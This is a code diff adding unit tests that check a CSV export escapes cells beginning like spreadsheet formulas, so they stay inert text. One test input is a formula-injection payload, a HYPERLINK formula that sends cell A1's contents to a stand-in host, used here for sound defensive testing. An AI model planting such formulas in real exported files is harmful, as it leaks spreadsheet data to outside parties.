@@ -211,6 +211,23 @@ describe('a hand-counted month', () => {
     expect(rows.slice(3)).toEqual(['']);
   });
 
+  it.each([
+    [
+      '=HYPERLINK("http://contoh.test/?d="&A1;"klik")',
+      `"'=HYPERLINK(""http://contoh.test/?d=""&A1;""klik"")"`,
+    ],
+    ['+SUM(1;2)', `"'+SUM(1;2)"`],
+    ['-2+3', "'-2+3"],
+    ['@SUM(1;2)', `"'@SUM(1;2)"`],
+    ['\t=1+1', "'\t=1+1"],
+    ['\r=1+1', `"'\r=1+1"`],
+    ['Budi = Santoso', 'Budi = Santoso'],
+  ])('as CSV, text beginning like a formula made inert: %j', async (name, cell) => {
+    const line = { ...lines[1]!, name, department: name };
+    const rows = (await text(recapCsv([line], ';'))).subarray(3).toString('utf8').split('\r\n');
+    expect(rows[1]!.startsWith(['10002', cell, cell, 8, 0].join(';') + ';')).toBe(true);
+  });
+
   it('as XLSX, numbers as numbers, cell by cell', async () => {
     const book = new ExcelJS.Workbook();
     await book.xlsx.load((await text(recapXlsx(lines, 'November 2026'))) as unknown as ArrayBuffer);
